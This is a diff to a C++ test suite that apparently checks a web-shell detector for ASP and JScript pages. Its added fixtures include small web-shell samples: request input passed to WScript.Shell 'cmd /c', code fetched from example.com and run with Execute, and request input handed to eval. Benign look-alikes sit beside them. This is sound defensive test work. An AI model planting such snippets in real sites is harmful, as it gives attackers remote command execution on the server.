@@ -266,6 +266,33 @@ INSTANTIATE_TEST_SUITE_P(
                  "<%\nd = Trim(Request(\"d\"))\nSet x = Server.CreateObject(\"Microsoft.XMLHTTP\")\n"
                  "x.open \"GET\", \"http://127.0.0.1:21/a\", True\nx.send \"CWD \" & d & vbCrLf & \"QUIT\"\n%>",
                  Strength::kNone},
+        FlowCase{"JScriptNewActiveXShell", "a.asp",
+                 "<%@ Language = \"JScript\" %>\n<%\nvar q = Request(\"q\")();\n"
+                 "var sh = new ActiveXObject(\"WScript.Shell\");\nvar p = sh.Exec(\"cmd /c \" + q);\n%>",
+                 Strength::kBlack, "request_to_command", 5},
+        // Code fetched from another server, then run.
+        FlowCase{"ExecuteOfFetchedPage", "a.asp",
+                 "<%\nFunction Fetch(u)\n  Set h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\n"
+                 "  h.open \"GET\", u, False\n  h.send\n  Fetch = h.responseText\nEnd Function\n"
+                 "code = Session(\"c\")\nIf code = \"\" Then code = Fetch(\"http://example.com/a.txt\")\n"
+                 "Execute code\n%>",
+                 Strength::kBlack, "remote_to_code", 10},
+        FlowCase{"FetchedPageShownNotRun", "a.asp",
+                 "<%\nSet h = Server.CreateObject(\"MSXML2.ServerXMLHTTP\")\nh.open \"GET\", \"http://example.com/n\", "
+                 "False\n"
+                 "h.send\nResponse.Write h.responseText\nconn.Execute \"update t set n = 1\"\n%>",
+                 Strength::kNone},
+        // A function that returns the request or eval itself, by its argument.
+        FlowCase{"JScriptFunctionHandsBackEval", "a.asp",
+                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"c\") + \"\"; } else { "
+                 "return eval; } }\n"
+                 "g()(g(1));\n%>",
+                 Strength::kBlack, "request_to_code", 4},
+        FlowCase{"JScriptFunctionHandsBackConverter", "a.asp",
+                 "<%@ Language=\"JScript\" %>\n<%\nfunction g(k) { if (k) { return Request(\"n\") + \"\"; } else { "
+                 "return Number; } }\n"
+                 "Response.Write(g()(g(1)) + 1);\n%>",
+                 Strength::kNone},
         FlowCase{"UploadClassBinaryRead", "a.asp",
                  "<%\nd = Request.BinaryRead(Request.TotalBytes)\nSet st = Server.CreateObject(\"ADODB.Stream\")\n"
                  "st.Write d\nst.SaveToFile Server.MapPath(Request.QueryString(\"name\")), 2\n%>",
